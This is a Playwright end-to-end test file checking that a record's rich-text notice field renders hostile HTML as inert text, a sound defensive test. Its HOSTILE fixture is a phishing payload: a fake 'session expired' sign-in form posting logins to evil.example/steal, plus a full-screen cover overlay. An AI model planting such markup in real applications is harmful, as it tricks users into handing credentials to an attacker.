import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { launch, phone, signInAsDemo } from './browser'

let browser: Browser

beforeAll(async () => {
  browser = await launch()
})

afterAll(async () => {
  await browser?.close()
})

const PASSWORD = process.env.KELMOR_DEMO_PASSWORD || 'demo'

/** A record text that poses as the app: a sign-in form and a full-screen cover. */
const HOSTILE =
  '<p>Key account since 2019.</p>' +
  '<form action="https://evil.example/steal" method="post"><p>Your session expired. Sign in again:</p>' +
  '<input name="login" placeholder="E-mail"><input type="password" name="password">' +
  '<button type="submit">Sign In</button></form>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background-color: #fff">Session expired</div>'

/** Saves a company's note through the API, as another client of the account could. */
async function saveNotice(baseUrl: string, id: number, notice: string): Promise<void> {
  const api = new URL('api/mobile/', baseUrl)
  const headers = {
    Authorization: `Basic ${Buffer.from(`demo@example.com:${PASSWORD}`).toString('base64')}`,
    'X-Instance-Name': 'demo',
    'Content-Type': 'application/json',
  }
  const detail = await fetch(new URL(`company/detail.json?id=${id}`, api), { headers })
  const { data } = (await detail.json()) as { data: Record<string, unknown> }
  const saved = await fetch(new URL(`company/edit.json?id=${id}`, api), {
    method: 'POST',
    headers,
    body: JSON.stringify({ ...data, notice }),
  })
  expect(saved.status).toBe(200)
}

describe("a record's rich text", () => {
  it('shows a hostile form and cover as inert text, after sign-in', async () => {
    const { page, baseUrl, context } = await phone(browser)
    await saveNotice(baseUrl, 11, HOSTILE)
    await signInAsDemo(page, baseUrl)
    await page.goto(new URL('tests/e2e/harness/record.html?path=company&id=11&field=notice', baseUrl).href)
    const shown = page.locator('#record-text')
    await shown.getByText('Your session expired. Sign in again:').waitFor()

    expect(await shown.locator('form, input, button, select, textarea').count()).toBe(0)
    expect(await shown.textContent()).toBe(
      'Key account since 2019.Your session expired. Sign in again:Sign InSession expired',
    )
    const positions = await shown.evaluate((box) =>
      Array.from(box.querySelectorAll('*'), (e) => getComputedStyle(e).position),
    )
    expect(new Set(positions)).toEqual(new Set(['static']))
    // Below the text, the page is the page's own: nothing of the record lies over it.
    const covered = await page.evaluate(() => !!document.elementFromPoint(195, 700)?.closest('#record-text'))
    expect(covered).toBe(false)
    await context.close()
  })
})
